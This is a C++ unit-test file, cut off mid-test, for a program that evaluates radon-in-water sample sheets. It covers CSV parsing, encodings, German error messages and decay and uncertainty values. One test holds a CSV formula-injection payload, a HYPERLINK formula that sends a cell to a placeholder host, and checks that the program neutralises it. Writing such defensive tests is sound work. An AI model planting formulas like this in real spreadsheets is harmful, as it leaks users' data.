#include "sheets/sample_sheet.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <cmath>
#include <string>
#include <tuple>
#include <vector>

#include "configuration/configuration_file.h"
#include "expected_texts.h"
#include "sheet_test_support.h"
#include "sheets/configuration_listing.h"
#include "sheets/csv_reader.h"
#include "sheets/csv_record.h"
#include "sheets/messages.h"
#include "test_support.h"

namespace radon {
namespace {

constexpr const char* Required =
    "sample,water_volume_ml,air_volume_ml,correction,water_temperature_c,"
    "displayed_concentration_bq_m3";
constexpr const char* Results =
    "conversion_factor,water_concentration_bq_l,decay_factor,"
    "water_concentration_at_sampling_bq_l,standard_uncertainty_bq_l,expanded_uncertainty_bq_l,"
    "water_concentration_at_sampling_pci_l,warnings,error";

SheetResults Evaluated(std::string_view sheet,
                       const ConfigurationSource& configurations = NoConfigurations) {
    return EvaluateSheet(sheet, SheetOptions{}, configurations);
}

// The sheet fed in pieces of `piece` bytes, as a file is read.
SheetResults EvaluatedInPieces(std::string_view sheet, std::size_t piece) {
    SheetResults results;
    // The evaluator hands out its results through this callback, possibly in several parts, so
    // they are appended rather than assigned.
    SheetEvaluator evaluator({}, NoConfigurations,
                             [&](std::string_view bytes) { results.results += bytes; });
    for (std::size_t at = 0; at < sheet.size(); at += piece) {
        evaluator.Feed(sheet.substr(at, piece));
    }
    evaluator.Finish();
    // Taken after Finish, because a last row without a line break is complete only once the input
    // is known to have ended.
    results.summary = evaluator.Summary();
    return results;
}

// Gives the message of a sheet refused as a whole and sets line to where it was refused. When
// nothing is thrown, line stays as the caller set it and the empty text fails the caller's
// comparison too.
std::string SheetError(std::string_view sheet, std::size_t& line) {
    try {
        (void)Evaluated(sheet);
    } catch (const ESheetError& error) {
        line = error.Line();
        return error.what();
    }
    // ADD_FAILURE rather than a fatal assertion, since those return without a value and so fit
    // functions returning void only.
    ADD_FAILURE() << "the sheet was evaluated";
    return {};
}

TEST(SampleSheet, EvaluatesEachRowAndCarriesEveryOtherColumn) {
    const SheetResults results =
        Evaluated(std::string(Required) +
                  ",location\n"
                  "W1,100,130,1,22,1000,\"Brunnen, \"\"Nord\"\"\nam Hang\"\n"
                  "W2,100,130,1,22,abc,Süd\n");
    EXPECT_EQ(results.results,
              std::string(Required) + ",location," + Results + "\n" +
                  "W1,100,130,1,22,1000,\"Brunnen, \"\"Nord\"\"\nam Hang\",1.541,1.541,,,,,,,\n"
                  "W2,100,130,1,22,abc,Süd,,,,,,,,,displayed_concentration_bq_m3: 'abc' ist kein "
                  "gültiger Gleitkommawert.\n");
    EXPECT_EQ(results.summary.rows, 2U);
    EXPECT_EQ(results.summary.failedRows, 1U);
}

// Spreadsheets put tabs, no-break spaces (German LibreOffice before "%")
// and narrow no-break spaces around a cell's text: every cell the
// evaluation reads is trimmed of them alike, and a cell of nothing else is
// empty.
TEST(SampleSheet, TrimsEveryCellByOneRule) {
    const std::string header = std::string(Required) + ",u_displayed_concentration_bq_m3\n";
    const std::string plain = Evaluated(header + "W1,100,130,1,22,1000,5 %\n").results;
    for (const char* row :
         {"W1,100\t,\t130,1,22,1000,5 %\t\n", "W1,\u00A0100,130\u202F,1,22,1000,5\u00A0%\n",
          "W1,100,130,1,22,1000,\t5\u202F%\u00A0\n"}) {
        // The spaces differ between the sheets, so the comparison starts at the first computed
        // cell, the conversion factor 1.541.
        const std::string results = Evaluated(header + row).results;
        // The carried cells stay as written; the computed ones are the same.
        EXPECT_EQ(results.substr(results.find("1.541")), plain.substr(plain.find("1.541"))) << row;
    }
    // The second row holds only a tab, a no-break space and delimiters. Once trimmed it is empty,
    // so it is left out and one row is counted.
    const SheetResults empty = Evaluated(header + "W1,100,130,1,22,1000,5 %\n\t,\u00A0,,,,,\n");
    EXPECT_EQ(empty.summary.rows, 1U);
}

// The delimiter is chosen by the rule that reads the cells: a quote opens a
// quoted cell only at a cell's start, so a quote inside a name (an inch
// sign) neither hides a ";" nor runs the header on into the rows.
TEST(SampleSheet, ChoosesTheDelimiterByTheParsersOwnQuotes) {
    const struct {
        const char* name;
        std::string sheet;
        // Spans the last carried cell and the first computed ones, so it shows both that the cells
        // were split at the right delimiter and which decimal separator followed: 1.541 with
        // commas, 1,541 with semicolons.
        const char* firstResult;  // where the first computed cell starts
    } rows[] = {
        {"an inch sign in a header name",
         std::string(Required) + ",Rohr 1/2\"\nW1,100,130,1,22,1000,x\n", ",x,1.541,1.541,"},
        {"an inch sign before a semicolon",
         "Rohr 1/2\";sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
         "displayed_concentration_bq_m3\nx;W1;100;130;1;22;1000\n",
         ";1000;1,541;1,541;"},
        {"a semicolon inside a quoted header name",
         "\"a;b\"," + std::string(Required) + "\nx,W1,100,130,1,22,1000\n", ",1000,1.541,1.541,"},
    };
    for (const auto& row : rows) {
        // Single bytes and sevens cut the header before its delimiter can be known; the whole
        // sheet at once is the plain case.
        for (const std::size_t piece : {std::size_t{1}, std::size_t{7}, row.sheet.size()}) {
            const SheetResults results = EvaluatedInPieces(row.sheet, piece);
            EXPECT_EQ(results.summary.rows, 1U) << row.name;
            EXPECT_NE(results.results.find(row.firstResult), std::string::npos)
                << row.name << ", pieces of " << piece << ":\n"
                << results.results;
        }
    }
}

TEST(SampleSheet, ReadsSemicolonSheetsWithDecimalCommasAndKeepsTheirByteOrderMarkAndLineEnds) {
    const SheetResults results = Evaluated(
        "\xEF\xBB\xBFProbe;sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
        "displayed_concentration_bq_m3\r\n"
        "1;W1;100;130;1;22;1000,0\r\n");
    EXPECT_EQ(results.results,
              "\xEF\xBB\xBFProbe;sample;water_volume_ml;air_volume_ml;correction;"
              "water_temperature_c;displayed_concentration_bq_m3;" +
                  std::string(Results).replace(0, std::string::npos,
                                               [] {
                                                   std::string semicolons = Results;
                                                   for (char& c : semicolons)
                                                       c = c == ',' ? ';' : c;
                                                   return semicolons;
                                               }()) +
                  "\r\n1;W1;100;130;1;22;1000,0;1,541;1,541;;;;;;;\r\n");
}

// The separator set in the options wins over the point that goes with a comma-delimited sheet.
// Numbers written with a comma then contain the delimiter, so the computed cells need quotes just
// as the carried one does.
TEST(SampleSheet, AnOverriddenSeparatorReadsAndWrites) {
    SheetOptions options;
    options.decimalSeparator = ',';
    const SheetResults results = EvaluateSheet(
        std::string(Required) + "\nW1,100,130,1,22,\"1000,0\"\n", options, NoConfigurations);
    EXPECT_NE(results.results.find("\"1000,0\",\"1,541\",\"1,541\""), std::string::npos)
        << results.results;
}

// A sheet in Windows-1252 gets its results in Windows-1252, the program's
// own texts included; one in UTF-8 gets UTF-8, with its byte-order mark when
// it had one. Until a record beyond ASCII shows which, the results wait.
TEST(SampleSheet, WritesTheResultsInTheSheetsEncoding) {
    const std::string failing = "W0,100,130,1,22,viel,\n";  // a German message, before the name
    const struct {
        const char* name;
        std::string sheet, expected;
    } rows[] = {
        {"Windows-1252",
         std::string(Required) + ",ort\n" + failing +
             "W1,100,130,1,22,1000,Brunnen S\xFC"
             "d \x80\n",
         "W0,100,130,1,22,viel,,,,,,,,,,displayed_concentration_bq_m3: 'viel' ist kein "
         "g\xFCltiger Gleitkommawert.\nW1,100,130,1,22,1000,Brunnen S\xFC"
         "d \x80,1.541,"},
        {"UTF-8", std::string(Required) + ",ort\n" + failing + "W1,100,130,1,22,1000,Süd €\n",
         "W0,100,130,1,22,viel,,,,,,,,,,displayed_concentration_bq_m3: 'viel' ist kein "
         "gültiger Gleitkommawert.\nW1,100,130,1,22,1000,Süd €,1.541,"},
        {"ASCII alone, taken as UTF-8", std::string(Required) + ",ort\n" + failing,
         "W0,100,130,1,22,viel,,,,,,,,,,displayed_concentration_bq_m3: 'viel' ist kein "
         "gültiger Gleitkommawert.\n"},
        {"UTF-8 with a byte-order mark",
         "\xEF\xBB\xBF" + std::string(Required) + ",ort\n" + failing,
         "W0,100,130,1,22,viel,,,,,,,,,,displayed_concentration_bq_m3: 'viel' ist kein "
         "gültiger Gleitkommawert.\n"},
    };
    for (const auto& row : rows) {
        for (const std::size_t piece : {std::size_t{1}, row.sheet.size()}) {
            const std::string results = EvaluatedInPieces(row.sheet, piece).results;
            EXPECT_NE(results.find(row.expected), std::string::npos) << row.name << "\n" << results;
            EXPECT_EQ(results.starts_with("\xEF\xBB\xBF"), row.sheet.starts_with("\xEF\xBB\xBF"))
                << row.name;
        }
    }
}

// The values differ from cell to cell, so a mix-up of columns would change the result. The reading
// 2000 divided by the correction 2 is 1000 Bq/m³, which is why the concentration equals the
// conversion factor, 1.825.
TEST(SampleSheet, FindsColumnsByNameWhateverTheirOrderCaseAndSpaces) {
    const SheetResults results = Evaluated(
        " Displayed_Concentration_Bq_m3 ,CORRECTION,water_temperature_c, Sample,air_volume_ml,"
        "water_volume_ml\n2000,2,0,W1,130,100\n");
    EXPECT_NE(results.results.find("2000,2,0,W1,130,100,1.825,1.825,"), std::string::npos)
        << results.results;
}

TEST(SampleSheet, RefusesASheetItCannotEvaluate) {
    const struct {
        const char* name;
        std::string sheet;
        std::size_t line;
        const char* message;
    } rows[] = {
        {"empty", "", 1, "Die Tabelle ist leer"},
        {"a byte-order mark only", "\xEF\xBB\xBF", 1, "Die Tabelle ist leer"},
        {"one column missing",
         "sample,water_volume_ml,air_volume_ml,correction,"
         "water_temperature_c\nW1,1,2,3,4\n",
         1, "Es fehlt die Spalte 'displayed_concentration_bq_m3'"},
        {"several missing", "sample;correction\n", 1,
         "Es fehlen die Spalten 'water_volume_ml', 'air_volume_ml', 'water_temperature_c', "
         "'displayed_concentration_bq_m3'"},
        {"a column twice", std::string(Required) + ",Sample\n", 1,
         "Die Spalte 'sample' kommt mehr als einmal vor"},
        {"a quote never closed", std::string(Required) + "\nW1,100,130,1,22,1000\nW2,\"100\n\n", 3,
         "Ein Anführungszeichen wird nicht geschlossen"},
        // Named for what it is (sheets/sheet_file_kind.h).
        {"binary junk", std::string("\x00\x01\xFF\xFE\x89PNG\r\n\x1A\n\x00", 13), 1,
         "Die Datei ist keine Textdatei, keine CSV-Tabelle; bitte im Tabellenprogramm als CSV "
         "speichern (Komma oder Semikolon als Trennzeichen, UTF-8)"},
    };
    for (const auto& row : rows) {
        std::size_t line = 0;
        EXPECT_EQ(SheetError(row.sheet, line), row.message) << row.name;
        EXPECT_EQ(line, row.line) << row.name;
    }
}

TEST(SampleSheet, HandlesShortLongAndEmptyRows) {
    const SheetResults results = Evaluated(std::string(Required) +
                                           "\n"
                                           "W1,100,130,1,22\n"
                                           ",,,,,\n"
                                           "\n"
                                           "W2,100,130,1,22,1000,surplus,more\n"
                                           "W3,100,130,1,22,1000\n");
    EXPECT_EQ(results.results,
              std::string(Required) + "," + Results + "\n" +
                  "W1,100,130,1,22,,,,,,,,,,displayed_concentration_bq_m3: '' ist kein "
                  "gültiger Gleitkommawert.\n"
                  "W2,100,130,1,22,1000,,,,,,,,,Die Zeile hat mehr Zellen als die "
                  "Kopfzeile.,surplus,more\n"
                  "W3,100,130,1,22,1000,1.541,1.541,,,,,,,\n");
}

// The header has no line end to copy, so the results are written with a plain LF.
TEST(SampleSheet, AHeaderAloneGivesAHeaderAlone) {
    const SheetResults results = Evaluated(Required);
    EXPECT_EQ(results.results, std::string(Required) + "," + Results + "\n");
    EXPECT_EQ(results.summary.rows, 0U);
}

// The sheet puts what a cut can split into one text: the three bytes of the mark, CR LF pairs, a
// quoted line break and a doubled quote. Pieces of one byte cut through each of them, pieces of 64
// through few.
TEST(SampleSheet, GivesTheSameResultsHoweverTheSheetIsCutIntoPieces) {
    const std::string sheet =
        "\xEF\xBB\xBF" + std::string(Required) +
        ",notes\r\nW1,100,130,1,22,1000,\"a;b\r\nc\"\"d\"\r\nW2,100,130,1,22,2000,x\r\n";
    const std::string whole = Evaluated(sheet).results;
    for (const std::size_t size : {1U, 2U, 3U, 5U, 64U}) {
        std::string pieces;
        SheetEvaluator evaluator({}, NoConfigurations,
                                 [&](std::string_view bytes) { pieces += bytes; });
        for (std::size_t at = 0; at < sheet.size(); at += size) {
            evaluator.Feed(std::string_view(sheet).substr(at, size));
        }
        evaluator.Finish();
        EXPECT_EQ(pieces, whole) << "pieces of " << size;
    }
}

TEST(SampleSheet, AConfigurationFillsTheEmptyCellsOfItsRow) {
    const ConfigurationSource configurations = [](const std::string& name) {
        if (name == "bubbler.wsa") return TConfigurationRecord{250, 640, 0.987, "Bubbler"};
        throw EInOutError(FileNotFoundCode);
    };
    const SheetResults results = Evaluated(std::string(Required) +
                                               ",configuration\n"
                                               "W1,,,,22,1000,bubbler.wsa\n"
                                               "W2,100,,,22,1000,bubbler.wsa\n"
                                               "W3,100,130,1,22,1000,fehlt.wsa\n"
                                               "W4,100,130,1,22,1000,\n",
                                           configurations);
    // OPEN's texts: volumes without decimals, the correction with two (0.99).
    EXPECT_EQ(results.results,
              std::string(Required) + ",configuration," + Results + "\n" +
                  "W1,,,,22,1000,bubbler.wsa,2.801,2.830,,,,,,,\n"
                  "W2,100,,,22,1000,bubbler.wsa,6.641,6.709,,,,,,,\n"
                  "W3,100,130,1,22,1000,fehlt.wsa,,,,,,,,,fehlt.wsa: Datei nicht gefunden.\n"
                  "W4,100,130,1,22,1000,,1.541,1.541,,,,,,,\n");
}

// A sheet naming many configuration files in turn reads each once: a cache
// emptied whenever it filled would read every one again for every row.
TEST(SampleSheet, ReadsEachOfManyConfigurationFilesOnce) {
    std::size_t reads = 0;
    const ConfigurationSource configurations = [&](const std::string&) {
        ++reads;
        return TConfigurationRecord{250, 640, 0.987, "Bubbler"};
    };
    constexpr std::size_t Files = 200;
    std::string sheet = std::string(Required) + ",configuration\n";
    for (int pass = 0; pass < 3; ++pass) {
        for (std::size_t file = 0; file < Files; ++file) {
            sheet += "W1,,,,22,1000,c" + std::to_string(file) + ".wsa\n";
        }
    }
    const SheetResults results = Evaluated(sheet, configurations);
    EXPECT_EQ(results.summary.rows, 3 * Files);
    EXPECT_EQ(results.summary.failedRows, 0U);
    EXPECT_EQ(reads, Files);
}

TEST(SampleSheet, DecayAndUncertaintiesOnlyWhereTheSheetGivesThem) {
    const SheetResults results =
        Evaluated(std::string(Required) +
                  ",sampled_at,analysed_at,u_displayed_concentration_bq_m3,u_water_volume_ml\n"
                  // W1 is analysed five half-lives after it was sampled: D = 32.
                  "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,\n"
                  "W2,100,130,1,22,1000,,,,\n"
                  "W3,100,130,1,22,1000,2026-03-01T08:00Z,2026-02-01T08:00Z,,\n"
                  "W4,100,130,1,22,1000,2026-03-01 08:00 MEZ,2026-03-01T08:00Z,,\n");
    EXPECT_EQ(
        results.results,
        std::string(Required) +
            ",sampled_at,analysed_at,u_displayed_concentration_bq_m3,u_water_volume_ml," + Results +
            "\n" +
            "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,,1.541,1.541,"
            "32.00000,49.327,4.933,9.865,1333.163," +
            LongHoldingWarning +
            ",\n"
            "W2,100,130,1,22,1000,,,,,1.541,1.541,,,0.000,0.000,,,\n"
            "W3,100,130,1,22,1000,2026-03-01T08:00Z,2026-02-01T08:00Z,,,,,,,,,,,Die Analyse "
            "liegt vor der Probenahme.\n"
            "W4,100,130,1,22,1000,2026-03-01 08:00 MEZ,2026-03-01T08:00Z,,,,,,,,,,,\"sampled_at: " +
            expected::Reported(expected::InvalidTime("2026-03-01 08:00 MEZ")) + "\"\n");
    EXPECT_EQ(results.summary.uncertainInputs,
              std::vector<std::string>{"u_displayed_concentration_bq_m3"});
}

// The error a sheet's only row gets.
std::string RowError(const std::string& sheet,
                     const ConfigurationSource& configurations = NoConfigurations) {
    SheetOptions options;
    // Without this the rows are not kept and there would be no error to look at.
    options.keepRows = true;
    const SheetResults results = EvaluateSheet(sheet, options, configurations);
    // Keeps the access below within bounds, and catches a test sheet that was split into more or
    // fewer rows than intended.
    if (results.rows.size() != 1) {
        ADD_FAILURE() << "not one row: " << results.results;
        return {};
    }
    return results.rows[0].error;
}

TEST(SampleSheet, ARowsErrorNamesTheColumnAsTheSheetWroteIt) {
    // Every column the evaluation reads, the water temperature's name in
    // the sheet's own case and spaces.
    const std::string header =
        "sample,water_volume_ml,air_volume_ml,correction, Water_Temperature_C ,"
        "displayed_concentration_bq_m3,sampled_at,analysed_at,u_displayed_concentration_bq_m3,"
        "u_water_volume_ml,u_air_volume_ml,u_water_temperature_c,u_correction\n";
    const struct {
        const char* row;
        std::string error;
    } rows[] = {
        {"W1,,130,1,22,1000,,,,,,,", "water_volume_ml: '' ist kein gültiger Gleitkommawert."},
        {"W1,100,x,1,22,1000,,,,,,,", "air_volume_ml: 'x' ist kein gültiger Gleitkommawert."},
        {"W1,100,130,1E400,22,1000,,,,,,,", "correction: Gleitkommaüberlauf."},
        {"W1,100,130,1,warm,1000,,,,,,,",
         "Water_Temperature_C: 'warm' ist kein gültiger Gleitkommawert."},
        {"W1,100,130,1,22,1 000,,,,,,,",
         "displayed_concentration_bq_m3: '1 000' ist kein gültiger Gleitkommawert."},
        {"W1,100,130,1,22,1000,gestern,2026-03-01T08:00Z,,,,,",
         "sampled_at: " + expected::Reported(expected::InvalidTime("gestern"))},
        {"W1,100,130,1,22,1000,2026-03-01T08:00Z,heute,,,,,",
         "analysed_at: " + expected::Reported(expected::InvalidTime("heute"))},
        {"W1,100,130,1,22,1000,,,viel,,,,",
         "u_displayed_concentration_bq_m3: 'viel' ist keine gültige Unsicherheit."},
        {"W1,100,130,1,22,1000,,,,-1,,,",
         "u_water_volume_ml: '-1' ist keine gültige Unsicherheit."},
        {"W1,100,130,1,22,1000,,,,,%,,", "u_air_volume_ml: '%' ist keine gültige Unsicherheit."},
        {"W1,100,130,1,22,1000,,,,,,,x %", "u_correction: 'x %' ist keine gültige Unsicherheit."},
        // Failures of no one column stay as they are.
        {"W1,100,130,1,22,1000,,,,,,1,5,", "Die Zeile hat mehr Zellen als die Kopfzeile."},
        {"W1,100,130,1,22,1000,2026-03-02T08:00Z,2026-03-01T08:00Z,,,,,",
         "Die Analyse liegt vor der Probenahme."},
        {"W1,100,130,1E-10,22,1E308,,,,,,,", "Gleitkommaüberlauf."},
        // A result beyond the double range only in pCi/L: the row fails as
        // the text would, though the sheet writes no text of its own.
        {"W1,100,130,1E-10,22,1E300,2026-03-01T08:00Z,2026-03-01T09:00Z,,,,,",
         "Gleitkommaüberlauf."},
    };
    for (const auto& row : rows) {
        EXPECT_EQ(RowError(header + row.row + "\n"), row.error) << row.row;
    }
    // A cell a configuration file fills is named by its column as well.
    const ConfigurationSource configurations = [](const std::string&) {
        return TConfigurationRecord{250, 640, 0.987, ""};
    };
    EXPECT_EQ(
        RowError(std::string(Required) + ",configuration\nW1,,x,,22,1000,c.wsa\n", configurations),
        "air_volume_ml: 'x' ist kein gültiger Gleitkommawert.");
}

// Times count as given only when their cell holds more than spaces, so a lone blank beside a time
// is an error. A sheet with just one of the two columns is accepted as long as that column stays
// empty.
TEST(SampleSheet, ARowGivesBothTimesOrNeither) {
    const struct {
        const char *header, *row, *error;
    } rows[] = {
        {",sampled_at,analysed_at", "W1,100,130,1,22,1000,2026-03-01T08:00Z,",
         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
        {",sampled_at,analysed_at", "W1,100,130,1,22,1000, ,2026-03-01T08:00Z",
         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
        // A sheet with one of the two columns only.
        {",analysed_at", "W1,100,130,1,22,1000,2026-03-01T08:00Z",
         "Es braucht sampled_at und analysed_at, oder keines von beiden."},
        {",sampled_at,analysed_at", "W1,100,130,1,22,1000,,", ""},
        {",analysed_at", "W1,100,130,1,22,1000,", ""},
    };
    for (const auto& row : rows) {
        EXPECT_EQ(RowError(std::string(Required) + row.header + "\n" + row.row + "\n"), row.error)
            << row.header << " / " << row.row;
    }
}

TEST(SampleSheet, RefusesValuesNoWaterSampleCanHave) {
    const std::string header = std::string(Required) + ",sampled_at,analysed_at\n";
    const struct {
        const char *row, *error;
    } rows[] = {
        {"W1,0,130,1,22,1000,,", "water_volume_ml: '0' liegt nicht über 0."},
        {"W1,-100,130,1,22,1000,,", "water_volume_ml: '-100' liegt nicht über 0."},
        // Too small for a double: the window reads it as 0.
        {"W1,1E-400,130,1,22,1000,,", "water_volume_ml: '1E-400' liegt nicht über 0."},
        {"W1,100,-130,1,22,1000,,", "air_volume_ml: '-130' liegt unter 0."},
        {"W1,100,130,0,22,1000,,", "correction: '0' liegt nicht über 0."},
        {"W1,100,130,-0.5,22,1000,,", "correction: '-0.5' liegt nicht über 0."},
        {"W1,100,130,1,-2.1,1000,,",
         "water_temperature_c: '-2.1' liegt nicht zwischen -2 und 100 °C."},
        {"W1,100,130,1,100.01,1000,,",
         "water_temperature_c: '100.01' liegt nicht zwischen -2 und 100 °C."},
        {"W1,100,130,1,-300,1000,,",
         "water_temperature_c: '-300' liegt nicht zwischen -2 und 100 °C."},
        {"W1,100,130,1,1E6,1000,,",
         "water_temperature_c: '1E6' liegt nicht zwischen -2 und 100 °C."},
        // Five half-lives are 1 651 752 s; 20 days, a month or a year typed
        // wrong are beyond.
        {"W1,100,130,1,22,1000,2026-03-01T00:00Z,2026-03-20T02:49:13Z",
         "analysed_at: die Analyse liegt mehr als fünf Halbwertszeiten (19,1 Tage) nach der "
         "Probenahme."},
        {"W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-21T08:00Z",
         "analysed_at: die Analyse liegt mehr als fünf Halbwertszeiten (19,1 Tage) nach der "
         "Probenahme."},
        {"W1,100,130,1,22,1000,2025-03-02T08:00Z,2026-03-02T09:00Z",
         "analysed_at: die Analyse liegt mehr als fünf Halbwertszeiten (19,1 Tage) nach der "
         "Probenahme."},
        // The edges themselves, no air, and a negative reading, which a monitor's
        // net reading can be at low levels, are evaluated.
        {"W1,1E-3,0,1E-3,-2,1000,,", ""},
        {"W1,100,-0,1,100,-1000,,", ""},
        {"W1,100,130,1,22,1000,2026-03-01T00:00Z,2026-03-20T02:49:12Z", ""},
    };
    for (const auto& row : rows) {
        EXPECT_EQ(RowError(header + row.row + "\n"), row.error) << row.row;
    }
    // Read with the sheet's decimal separator, quoted as written.
    EXPECT_EQ(RowError("sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
                       "displayed_concentration_bq_m3\nW1;100;130;1;100,5;1000\n"),
              "water_temperature_c: '100,5' liegt nicht zwischen -2 und 100 °C.");
}

// Records no water sample has, as any 280 bytes read as one.
const struct {
    const char* name;
    // The values stand as water volume in ml, air volume in ml, correction and a text. The volumes
    // and the correction decide whether a record is possible.
    TConfigurationRecord record;
} ImpossibleConfigurations[] = {
    {"infinite volumes", {HUGE_VAL, -HUGE_VAL, 1, ""}},
    {"a NaN correction", {100, 130, std::nan(""), ""}},
    {"no water", {0, 130, 1, ""}},
    {"negative water", {-100, 130, 1, ""}},
    {"negative air", {100, -130, 1, ""}},
    {"no correction", {100, 130, 0, ""}},
    {"a negative correction", {100, 130, -1, ""}},
    {"a volume beyond a cubic metre, as text read as a record gives", {1.19e213, 130, 1, ""}},
    {"a water volume OPEN shows as 0 ml", {0.4, 130, 1, ""}},
    {"a correction OPEN shows as 0.00", {100, 130, 0.004, ""}},
    {"a correction beyond 1000", {100, 130, 1e5, ""}},
};

// Text is no configuration: the first 280 bytes of a sheet or of a list of
// users, read as a record, have volumes no water sample has.
TEST(SampleSheet, TextIsNoConfiguration) {
    for (std::string text : {std::string(Required) + ",configuration\nW1,,,,22,1000,self.csv\n",
                             std::string("root:x:0:0:root:/root:/bin/bash\n"
                                         "daemon:x:1:1:daemon:/usr/sbin:/usr/sbin/nologin\n")}) {
        while (text.size() < ConfigurationRecordSize) text += text;
        std::array<std::uint8_t, ConfigurationRecordSize> bytes{};
        std::copy_n(text.begin(), bytes.size(), bytes.begin());
        // Decoding accepts any bytes. The refusal comes only when a row uses the record, so the
        // error appears in the row and begins with the file's name.
        TConfigurationRecord decoded = DecodeConfigurationRecord(bytes);
        EXPECT_EQ(RowError(std::string(Required) + ",configuration\nW1,,,,22,1000,a.wsa\n",
                           [&decoded](const std::string&) { return decoded; }),
                  "a.wsa: Keine Konfigurationsdatei (Volumen oder Korrektur unmöglich)")
            << text.substr(0, 40);
    }
}

TEST(SampleSheet, AConfigurationNoWaterSampleHasFailsItsRowsNamingTheFile) {
    for (const auto& impossible : ImpossibleConfigurations) {
        const ConfigurationSource configurations = [&](const std::string&) {
            return impossible.record;
        };
        // Even a row whose own cells leave nothing to fill.
        for (const char* cells : {",,", "100,130,1"}) {
            EXPECT_EQ(
                RowError(std::string(Required) + ",configuration\nW1," + cells + ",22,1000,a.wsa\n",
                         configurations),
                "a.wsa: Keine Konfigurationsdatei (Volumen oder Korrektur unmöglich)")
                << impossible.name;
        }
    }
    // No air is a configuration.
    const ConfigurationSource airless = [](const std::string&) {
        // Water and air are judged differently: an air volume of 0 is possible, a water volume of
        // 0 is not.
        return TConfigurationRecord{100, 0, 1, ""};
    };
    EXPECT_EQ(RowError(std::string(Required) + ",configuration\nW1,,,,22,1000,a.wsa\n", airless),
              "");
}

// The listing refuses the same records as the sheet, but without the file's name in front of the
// message. A possible record is written with whole volumes, the correction to two places and an
// empty last cell.
TEST(ConfigurationListing, RefusesARecordNoWaterSampleHas) {
    for (const auto& impossible : ImpossibleConfigurations) {
        try {
            (void)ConfigurationListingRow("a.wsa", impossible.record);
            ADD_FAILURE() << impossible.name << " was listed";
        } catch (const Exception& error) {
            EXPECT_EQ(std::string(error.what()),
                      "Keine Konfigurationsdatei (Volumen oder Korrektur unmöglich)")
                << impossible.name;
        }
    }
    EXPECT_EQ(ConfigurationListingRow("a.wsa", {100, 0, 1, "Luftfrei"}),
              "a.wsa,100,0,1.00,Luftfrei,\n");
}

TEST(SampleSheet, ACarriedCellASpreadsheetWouldRunAsAFormulaGetsAQuote) {
    const struct {
        const char *cell, *written;
    } rows[] = {
        {"\"=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\"",
         "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\""},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"+A1", "'+A1"},
        {"-A1", "'-A1"},
        {"-", "'-"},
        {"\tx", "'\tx"},
        {"\"\rx\"", "\"'\rx\""},
        // Numbers stay, a negative one too, as do texts a spreadsheet reads
        // as texts.
        {"-5", "-5"},
        {"+1.5E3", "+1.5E3"},
        {"\t-2", "\t-2"},
        {" =1", "\" =1\""},
        {"'=1", "'=1"},
        {"a=b", "a=b"},
    };
    for (const auto& row : rows) {
        SheetOptions options;
        options.keepRows = true;
        const SheetResults results =
            EvaluateSheet(std::string(Required) + ",notes\nW1,100,130,1,22,1000," + row.cell + "\n",
                          options, NoConfigurations);
        EXPECT_EQ(results.results, std::string(Required) + ",notes," + Results +
                                       "\nW1,100,130,1,22,1000," + row.written +
                                       ",1.541,1.541,,,,,,,\n")
            << row.cell;
    }
    // Read with the sheet's separator; a column the evaluation reads is
    // carried as well, and the report keeps the cell as typed.
    SheetOptions options;
    options.keepRows = true;
    const SheetResults results = EvaluateSheet(
        "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
        "displayed_concentration_bq_m3;=note\n=W1;100;130;1;22;-1000,5;-1,5\n-W2;100;130;1;22;"
        "1000;-1.5\n",
        options, NoConfigurations);
    EXPECT_EQ(results.results,
              "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
              "displayed_concentration_bq_m3;'=note;conversion_factor;water_concentration_bq_l;"
              "decay_factor;water_concentration_at_sampling_bq_l;standard_uncertainty_bq_l;"
              "expanded_uncertainty_bq_l;water_concentration_at_sampling_pci_l;warnings;error\n"
              "'=W1;100;130;1;22;-1000,5;-1,5;1,541;-1,542;;;;;;;\n"
              "'-W2;100;130;1;22;1000;'-1.5;1,541;1,541;;;;;;;\n");
    ASSERT_EQ(results.rows.size(), 2U);
    EXPECT_EQ(results.rows[0].sample, "=W1");
    EXPECT_EQ(results.rows[1].sample, "-W2");

    // An error that starts with what the sheet held, a configuration's name,
    // is guarded alike.
    const ConfigurationSource missing = [](const std::string&) -> TConfigurationRecord {
        throw EInOutError(FileNotFoundCode);
    };
    EXPECT_EQ(Evaluated(std::string(Required) + ",configuration\nW1,,,,22,1000,=x.wsa\n", missing)
                  .results,
              std::string(Required) + ",configuration," + Results +
                  "\nW1,,,,22,1000,'=x.wsa,,,,,,,,,'=x.wsa: Datei nicht gefunden.\n");
}

// The results are themselves a valid sheet. On the second pass the result columns are recognised
// and replaced rather than added again, the apostrophe before "=Nord" is not doubled, and W4's
// surplus cells behind the error are still surplus, so the row fails with the same message.
TEST(SampleSheet, EvaluatingTheResultsGivesTheSameResults) {
    const std::string sheets[] = {
        std::string(Required) +
            ",sampled_at,analysed_at,u_displayed_concentration_bq_m3,notes\n"
            "W1,100,130,1,22,1000,2026-03-01T08:00Z,2026-03-20T10:49:12Z,10 %,=Nord\n"
            "W2,100,130,1,22,abc,,,,\"Süd, \"\"alt\"\"\"\n"
            "W3,100,130,1,22,1000,,,,-\n"
            "W4,100,130,1,22,1000,,,,x,surplus,more\n"
            "W5,0,130,1,22,1000,,,,\n",
        "\xEF\xBB\xBFsample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
        "displayed_concentration_bq_m3;Ort\r\nW1;100;130;1;22;1000,5;Brunnen\r\n",
    };
    for (const std::string& sheet : sheets) {
        const std::string results = Evaluated(sheet).results;
        EXPECT_EQ(Evaluated(results).results, results) << sheet;
    }
}

TEST(SampleSheet, ReplacesTheColumnsItWritesWhereverTheSheetHasThem) {
    // A stale error and conversion factor, in another case and place.
    const SheetResults results = Evaluated(
